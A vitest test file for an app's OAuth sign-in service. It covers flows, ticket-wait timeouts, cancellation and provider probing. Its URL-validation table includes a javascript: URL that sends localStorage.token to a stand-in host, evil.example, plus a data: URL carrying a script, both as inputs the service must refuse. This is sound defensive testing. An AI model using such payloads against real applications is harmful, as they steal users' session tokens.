/*
 * Drives OAuthService through whole sign-in and bind flows over a fake clock, a fake link source
 * and a mocked repository, so no browser, network or real time is involved. A case builds its
 * surroundings with `setup`, starts a flow and lets microtasks run until the service listens for
 * its callback link; then it delivers links, moves the clock or cancels. The checks cover the
 * outcome and also what a finished flow leaves behind: no listener, no timer, no busy flag. The
 * last group covers the provider probe, which uses the same start call of the repository and is
 * cached only when both answers are definitive.
 */
import { describe, expect, it, vi } from 'vitest';
import { ApiException } from '../../../core/api/ApiException';
import { FakeClock, FakeOAuthLinks, flushMicrotasks } from '../../../platform/testing';
import type { OAuthSignIn } from '../session/SessionState';
import { OAuthDeepLink } from './OAuthDeepLink';
import type { OAuthProvider } from './OAuthProvider';
import type { OAuthExchangeResult } from './OAuthResults';
import { OAuthService, OAuthStateError } from './OAuthService';

/**
 * Cases append the fragment that carries a ticket or an error. Delivered bare, the link carries
 * neither and the wait goes on.
 */
const LINK = 'murvel://oauth-callback';

/**
 * By default the browser opens and the exchange answers with a login for alice, so a case names
 * only the step that should go differently.
 */
function setup(options: { exchange?: OAuthExchangeResult; launch?: boolean } = {}) {
  const clock = new FakeClock();
  const links = new FakeOAuthLinks();
  const exchanged: string[] = [];
  const repository = {
    startSignIn: vi.fn(async (p: OAuthProvider) => `https://devserver/authorize?provider=${p}`),
    exchange: vi.fn(async (ticket: string): Promise<OAuthExchangeResult> => {
      // An empty list later proves that a flow ended before any exchange.
      exchanged.push(ticket);
      return options.exchange ?? { kind: 'OAuthLogin', name: 'alice', token: 'tok' };
    }),
    unbind: vi.fn(async () => {}),
  };
  const launched: string[] = [];
  const service = new OAuthService({
    repository,
    deepLink: new OAuthDeepLink(links),
    launch: async (url) => {
      launched.push(url);
      // `??` keeps an explicit false, so `launch: false` makes the opening fail while the URL is
      // still recorded.
      return options.launch ?? true;
    },
    clock,
  });
  const signedIn: OAuthSignIn[] = [];
  const onSignedIn = async (s: OAuthSignIn) => {
    signedIn.push(s);
  };
  /** Starts a sign-in and lets it reach its ticket wait; the result promise never rejects unhandled. */
  const start = async (provider: OAuthProvider = 'github') => {
    const settled = service.startSignIn(provider, onSignedIn).then(
      (value) => ({ value, error: undefined as unknown }),
      (error: unknown) => ({ value: undefined, error }),
    );
    // The service adds its listener, and sets what `cancelPending` calls, only after the start
    // call, the address check and the launch. Acting earlier would find no wait to act on.
    await flushMicrotasks();
    // The promise travels inside an object because an async function that returned it directly
    // would wait for it, and the flow cannot settle before the case delivers a link.
    return { settled };
  };
  return { clock, links, repository, service, signedIn, launched, exchanged, start };
}

describe('OAuthService sign-in flow', () => {
  it('opens the start URL, exchanges the ticket of the callback link and enters the session', async () => {
    const t = setup();
    const { settled: result } = await t.start('microsoft');
    expect(t.launched).toEqual(['https://devserver/authorize?provider=microsoft']);
    t.links.deliver(`${LINK}#ticket=T-1`);
    expect(await result).toEqual({ value: { kind: 'OAuthSignedIn' }, error: undefined });
    expect(t.exchanged).toEqual(['T-1']);
    // The service adds two fields the exchange did not send: the provider the flow was started
    // with, and `hasPassword: true`, which it sets for a login result.
    expect(t.signedIn).toEqual([{ name: 'alice', token: 'tok', provider: 'microsoft', hasPassword: true }]);
    expect(t.links.listenerCount).toBe(0);
    expect(t.clock.pendingCount).toBe(0);
    expect(t.service.busy).toBe(false);
  });

  // The exchange result is handed on whole, ticket included, since the completion sends that
  // ticket again. `onSignedIn` is not called.
  it('ends with the account to complete for a new identity', async () => {
    const pending = { kind: 'OAuthNeedsComplete', provider: 'github', nickname: 'Octo', emailConflict: false, suggestedAccountId: 'octo', ticket: 'T-2' } as const;
    const t = setup({ exchange: pending });
    const { settled: result } = await t.start();
    t.links.deliver(`${LINK}#ticket=T-2`);
    expect((await result).value).toEqual({ kind: 'OAuthNeedsCompletion', pending });
    expect(t.signedIn).toEqual([]);
  });

  // Each row is the URL the backend answers with and whether the browser may get it. `https:`
  // passes with any host, `http:` only with a loopback host, and text that does not parse is
  // refused. The `[::1]` row matters because a parsed URL keeps the brackets in its host name.
  it.each([
    ['javascript:fetch("https://evil.example/?t="+localStorage.token)', false],
    ['data:text/html,<script>alert(1)</script>', false],
    ['murvel://oauth-callback#ticket=x', false],
    ['http://provider.example/authorize', false],
    ['not an address', false],
    ['https://github.com/login/oauth/authorize?x=1', true],
    ['http://127.0.0.1:8787/oauth/provider?flow=f', true],
    ['http://localhost:8787/oauth/provider?flow=f', true],
    ['http://[::1]:8787/oauth/provider?flow=f', true],
  ])('a start answer of %s is opened: %s', async (url, opened) => {
    const t = setup();
    t.repository.startSignIn.mockResolvedValueOnce(url);
    const { settled } = await t.start();
    if (opened) {
      expect(t.launched).toEqual([url]);
      // An accepted address leaves the flow waiting for a ticket, so it is ended here together
      // with its listener and timer.
      t.service.cancelPending();
    } else {
      expect(t.launched).toEqual([]);
      const { error } = await settled;
      expect(error).toBeInstanceOf(ApiException);
      expect((error as ApiException).error).toBe('登录失败，请重试');
      expect(t.service.busy).toBe(false);
    }
  });

  // The exchange itself succeeded here, but with a kind a sign-in cannot use; hence a state error
  // and not an ApiException.
  it('refuses a bind result with a state error', async () => {
    const t = setup({ exchange: { kind: 'OAuthBound' } });
    const { settled: result } = await t.start();
    t.links.deliver(`${LINK}#ticket=T`);
    const { error } = await result;
    expect(error).toBeInstanceOf(OAuthStateError);
    expect((error as Error).message).toBe('unexpected exchange result for sign-in: OAuthBound');
  });

  it('a bind flow returns the bound result and refuses a login', async () => {
    const bound = setup({ exchange: { kind: 'OAuthBound' } });
    const p = bound.service.startBind('github');
    await flushMicrotasks();
    bound.links.deliver(`${LINK}#ticket=B`);
    expect(await p).toEqual({ kind: 'OAuthBound' });

    const login = setup();
    // The handler is attached at once, so the later failure is never unhandled and `q` resolves to
    // the error itself.
    const q = login.service.startBind('github').catch((e: unknown) => e);
    await flushMicrotasks();
    login.links.deliver(`${LINK}#ticket=B`);
    expect(((await q) as Error).message).toBe('unexpected exchange result for bind: OAuthLogin');
  });

  it('fails when the browser cannot be opened, without waiting', async () => {
    const t = setup({ launch: false });
    const { error } = await (await t.start()).settled;
    expect(error).toMatchObject({ error: '无法打开授权页面，请重试' });
    expect(t.links.listenerCount).toBe(0);
    expect(t.service.busy).toBe(false);
  });

  it('allows one flow at a time; the next starts normally after the first ends', async () => {
    const t = setup();
    const { settled: first } = await t.start();
    const second = await (await t.start()).settled;
    expect(second.error).toBeInstanceOf(OAuthStateError);
    expect((second.error as Error).message).toBe('已有授权正在进行，请稍候再试');
    // The busy flag turned the second start away before it reached the repository, and the first
    // flow kept its listener.
    expect(t.repository.startSignIn).toHaveBeenCalledTimes(1);
    t.links.deliver(`${LINK}#ticket=T`);
    expect((await first).value).toEqual({ kind: 'OAuthSignedIn' });
    const { settled: third } = await t.start();
    t.links.deliver(`${LINK}#ticket=T3`);
    expect((await third).value).toEqual({ kind: 'OAuthSignedIn' });
  });
});

describe('OAuthService ticket wait', () => {
  // Each row ends a running wait in one way. The text comes from the link if it carries an error,
  // otherwise from the service. A valid escape sequence is decoded; `bad%zz` has an invalid one
  // and comes through as sent.
  it.each([
    ['an error link', (t: ReturnType<typeof setup>) => t.links.deliver(`${LINK}#error=%E6%8B%92%E7%BB%9D%E6%8E%88%E6%9D%83`), '拒绝授权'],
    ['an error link that does not decode', (t: ReturnType<typeof setup>) => t.links.deliver(`${LINK}#error=bad%zz`), 'bad%zz'],
    ['the end of the link stream', (t: ReturnType<typeof setup>) => t.links.end(), '授权未完成，请重试'],
    ['180 s without a link', (t: ReturnType<typeof setup>) => t.clock.advance(180_000), '授权未完成，请重试'],
    ['cancelPending', (t: ReturnType<typeof setup>) => t.service.cancelPending(), '授权已取消，请重试'],
  ])('fails on %s and stops listening', async (_, act, text) => {
    const t = setup();
    const { settled: result } = await t.start();
    act(t);
    const { error } = await result;
    expect(error).toBeInstanceOf(ApiException);
    // The 180 s limit belongs to the wait and not to a request, so even that row has `isTimeout:
    // false`.
    expect(error).toMatchObject({ error: text, status: null, isTimeout: false, code: null });
    expect(t.exchanged).toEqual([]);
    expect(t.links.listenerCount).toBe(0);
    expect(t.clock.pendingCount).toBe(0);
    expect(t.service.busy).toBe(false);
  });

  it('ignores links without a ticket or error, and counts only the first outcome', async () => {
    const t = setup();
    const { settled: result } = await t.start();
    t.links.deliver(LINK);
    // This ticket follows another parameter in the fragment and is not taken as one.
    t.links.deliver(`${LINK}#state=1&ticket=x`);
    // One millisecond short of the limit of 180 000, so the wait still runs.
    t.clock.advance(179_999);
    t.links.deliver(`${LINK}#ticket=late-but-in-time`);
    // The ticket has settled the wait, so neither this cancellation nor the error link below can
    // replace the outcome.
    t.service.cancelPending();
    t.links.deliver(`${LINK}#error=x`);
    expect((await result).value).toEqual({ kind: 'OAuthSignedIn' });
    expect(t.exchanged).toEqual(['late-but-in-time']);
  });

  it('does not see a ticket arriving after 180 s', async () => {
    const t = setup();
    const { settled: result } = await t.start();
    t.clock.advance(180_000);
    // The timer fired while the clock advanced, so the listener is on its way out and the ticket
    // is never exchanged.
    t.links.deliver(`${LINK}#ticket=too-late`);
    expect((await result).error).toMatchObject({ error: '授权未完成，请重试' });
    expect(t.exchanged).toEqual([]);
  });

  it('cancelPending without a running wait does nothing', () => {
    expect(() => setup().service.cancelPending()).not.toThrow();
  });
});

describe('OAuthService provider probe', () => {
  // A provider without an entry answers at once and counts as enabled. The probe does not look at
  // the address, so 'url' will do.
  function probing(answers: Partial<Record<OAuthProvider, () => Promise<string>>>) {
    const t = setup();
    t.repository.startSignIn.mockImplementation((p: OAuthProvider) => (answers[p] ?? (async () => 'url'))());
    return t;
  }
  const unavailable = () => Promise.reject(new ApiException('服务不可用', { status: 503 }));
  const timedOut = () => Promise.reject(new ApiException('请求超时', { isTimeout: true }));

  it('keeps a definitive answer: 503 is off, success is on', async () => {
    const t = probing({ microsoft: unavailable });
    expect([...(await t.service.enabledProviders())]).toEqual(['github']);
    expect([...(await t.service.enabledProviders())]).toEqual(['github']);
    // One call for each provider. A 503 is a definitive no, so the second question was answered
    // from the cache.
    expect(t.repository.startSignIn).toHaveBeenCalledTimes(2);
  });

  it.each([
    ['a time-out', timedOut],
    ['another failure', () => Promise.reject(new Error('boom'))],
    ['a server error', () => Promise.reject(new ApiException('服务器错误', { status: 500 }))],
  ])('probes again after %s', async (_, failure) => {
    const t = probing({ github: failure });
    // The failed provider is left out, and nothing is cached, so the one that succeeded is asked
    // again too: 2 + 2 = 4 calls.
    expect([...(await t.service.enabledProviders())]).toEqual(['microsoft']);
    t.repository.startSignIn.mockImplementation(async () => 'url');
    expect([...(await t.service.enabledProviders())]).toEqual(['microsoft', 'github']);
    expect(t.repository.startSignIn).toHaveBeenCalledTimes(4);
    await t.service.enabledProviders();
    expect(t.repository.startSignIn).toHaveBeenCalledTimes(4);
  });

  it('lists Microsoft before GitHub whatever order the answers arrive in', async () => {
    let releaseMicrosoft!: () => void;
    const t = probing({ microsoft: () => new Promise<string>((r) => (releaseMicrosoft = () => r('url'))) });
    const answer = t.service.enabledProviders();
    // Lets the GitHub probe finish while Microsoft's is held open. The order still comes from
    // filtering the provider list, not from arrival.
    await flushMicrotasks();
    releaseMicrosoft();
    expect([...(await answer)]).toEqual(['microsoft', 'github']);
  });
});
